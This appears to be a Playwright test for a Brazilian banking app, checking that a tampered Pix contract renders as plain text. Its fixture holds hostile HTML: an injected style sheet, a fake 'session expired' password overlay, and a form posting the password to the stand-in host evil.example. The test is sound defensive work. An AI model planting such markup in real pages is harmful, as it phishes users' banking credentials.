import { expect, test } from '@playwright/test';
import { isSignedIn } from './appHook';
import { expectAccessible } from './axe';
import { demoCustomer, openLoginScreen } from './signInDemo';

test.use({ locale: 'pt-BR' });

const outside = 'https://www.bcb.gov.br/meubc';

// What a tampered contract could carry to take the app over: a style sheet, a full-screen overlay asking
// for the password, a form that sends it away and a link that would replace the app.
// The style sheet follows the heading, where a parser keeps it in the body.
const hostile = `<h2>Regras de uso do Pix</h2>
  <style>* { color: rgb(255, 0, 0) !important; background: rgb(255, 0, 0) !important; }</style>
  <p>Condições gerais. Veja o <a href="${outside}">site do Banco Central</a>.</p>
  <div style="position:fixed; inset:0; z-index:99999; background:white">Sessão expirada: digite sua senha</div>
  <form action="https://evil.example/senha"><input type="password" aria-label="Senha da conta"><button>Entrar</button></form>`;

test('a contract shows as text: no style sheet, overlay or form, and its link opens outside the app', async ({
  page,
  context,
}) => {
  await page.route('**/v1/account/getcontract**', async (route) => {
    const response = await route.fetch();
    await route.fulfill({ response, json: { data: { contrato: hostile } } });
  });
  await context.route(`${outside}**`, (route) =>
    route.fulfill({ contentType: 'text/html', body: '<!doctype html><title>Banco Central</title>' }),
  );
  const login = await openLoginScreen(page);
  await login.signInWith('28374910550', demoCustomer.password);
  await expect.poll(() => isSignedIn(page)).toBe(true);
  await page
    .getByRole('dialog', { name: 'Você tem um contrato para assinar' })
    .getByRole('button', { name: 'Assinar' })
    .click();

  const text = page.getByRole('article');
  await expect(text.getByRole('heading', { name: 'Regras de uso do Pix' })).toBeVisible();
  await expectAccessible(page, 'the contract page');
  // The style sheet never applied, and nothing covers the page's own controls.
  await expect(text.getByRole('heading', { name: 'Regras de uso do Pix' })).not.toHaveCSS(
    'color',
    'rgb(255, 0, 0)',
  );
  await expect(page.locator('body')).not.toHaveCSS('background-color', 'rgb(255, 0, 0)');
  await page.getByRole('button', { name: 'Voltar' }).click({ trial: true, timeout: 5_000 });
  await page
    .getByRole('checkbox', { name: 'Li e concordo com os termos deste contrato' })
    .click({ trial: true, timeout: 5_000 });
  await expect(text.locator('style, [style], form, input, button')).toHaveCount(0);
  await expect(page.getByLabel('Senha da conta')).toHaveCount(0);

  const address = page.url();
  const opened = context.waitForEvent('page');
  await text.getByRole('link', { name: 'site do Banco Central' }).click();
  expect((await opened).url()).toBe(outside);
  await expect(text).toBeVisible();
  expect(page.url()).toBe(address);
});
